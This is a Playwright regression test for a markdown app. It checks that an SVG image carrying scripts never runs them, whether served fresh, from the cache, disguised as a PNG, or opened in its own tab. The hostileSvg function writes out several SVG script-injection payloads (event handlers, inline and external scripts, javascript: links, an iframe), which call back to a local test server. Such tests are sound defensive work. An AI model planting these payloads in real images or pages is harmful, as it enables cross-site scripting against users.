import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from '@playwright/test';
import type { Page } from '@playwright/test';

/**
 * A picture host whose SVGs carry scripts. Every script, handler and link in them marks the
 * storage of the origin it runs in and calls back to /ran, so the test sees whether anything of
 * a picture ran, and whether it ran as the app.
 */
interface PictureHost {
  readonly base: string;
  readonly ran: string[];
  close(): Promise<void>;
}

function hostileSvg(base: string): string {
  // Marks the app's storage when it runs with the app's origin, and calls the host from any
  // origin. No "&" or "<": the picture must be well-formed XML, or it would not show at all.
  const call = (how: string) =>
    `try{localStorage.setItem('svg-ran-${how}',location.origin)}catch(e){};` +
    `fetch('${base}/ran/${how}/'+encodeURIComponent(location.origin),{mode:'no-cors'})`;
  return [
    '<?xml version="1.0" encoding="UTF-8"?>',
    `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="200" height="100" onload="${call('onload')}">`,
    `<script>${call('script')}</script>`,
    `<script xlink:href="${base}/evil.js"></script>`,
    `<a xlink:href="javascript:${call('link')}"><rect width="200" height="100" fill="#2a7"/></a>`,
    `<foreignObject width="10" height="10"><iframe xmlns="http://www.w3.org/1999/xhtml" src="javascript:${call('frame')}"></iframe></foreignObject>`,
    `<animate attributeName="x" values="0" onbegin="${call('animate')}"/>`,
    '</svg>',
  ].join('\n');
}

async function startPictureHost(): Promise<PictureHost> {
  const ran: string[] = [];
  let base = '';
  const server = http.createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://x');
    if (url.pathname.startsWith('/ran/')) {
      ran.push(url.pathname);
      res.writeHead(204, { 'access-control-allow-origin': '*' });
      res.end();
      return;
    }
    if (url.pathname === '/evil.js') {
      ran.push('/ran/external-script');
      res.writeHead(200, { 'content-type': 'text/javascript' });
      res.end('');
      return;
    }
    // The same SVG, honestly typed, and disguised as a PNG.
    const type = url.pathname.startsWith('/disguised') ? 'image/png' : 'image/svg+xml';
    res.writeHead(200, { 'content-type': type, 'access-control-allow-origin': '*' });
    res.end(hostileSvg(base));
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    base,
    ran,
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

let host: PictureHost;
test.beforeAll(async () => {
  host = await startPictureHost();
});
test.afterAll(async () => {
  await host.close();
});

async function showPicture(page: Page, src: string): Promise<string> {
  await page.goto(`./?${new URLSearchParams({ md: `![Cells](${src})` }).toString()}`);
  const img = page.locator('.vt-md-image-frame img[data-phase="ready"]');
  await expect(img).toBeVisible();
  // Still a picture: the sanitised SVG draws at its own size.
  expect(await img.evaluate((el) => (el as HTMLImageElement).naturalWidth)).toBe(200);
  return img.evaluate((el) => (el as HTMLImageElement).src);
}

/** What "open image in new tab" does: the picture's own address, as a page of its own. */
async function openAsPage(page: Page, src: string): Promise<void> {
  const tab = await page.context().newPage();
  await tab.goto(src).catch(() => undefined);
  await tab.mouse.click(100, 50);
  await tab.waitForTimeout(300);
  await tab.close();
}

for (const name of ['/picture.svg', '/disguised.png'])
  test(`[regression] an SVG picture with scripts (${name}), fresh and from the cache, never runs them when opened`, async ({
    page,
  }) => {
    const src = `${host.base}${name}?n=${test.info().workerIndex}-${Date.now()}`;
    const shown = await showPicture(page, src);
    // Never an address of the app's own origin.
    expect(shown.startsWith('blob:')).toBe(false);
    await openAsPage(page, shown);

    // Again from the disk cache, with the host cut off.
    await page.route(`${host.base}/**`, (route) => route.abort('internetdisconnected'));
    const cached = await showPicture(page, src);
    expect(cached.startsWith('blob:')).toBe(false);
    await openAsPage(page, cached);
    await page.unroute(`${host.base}/**`);

    const marks = await page.evaluate(() =>
      Object.keys(localStorage).filter((key) => key.startsWith('svg-ran-')),
    );
    expect(marks).toEqual([]);
    expect(host.ran).toEqual([]);
    await page.evaluate(() => window.__imageCache.clearDiskCache());
  });
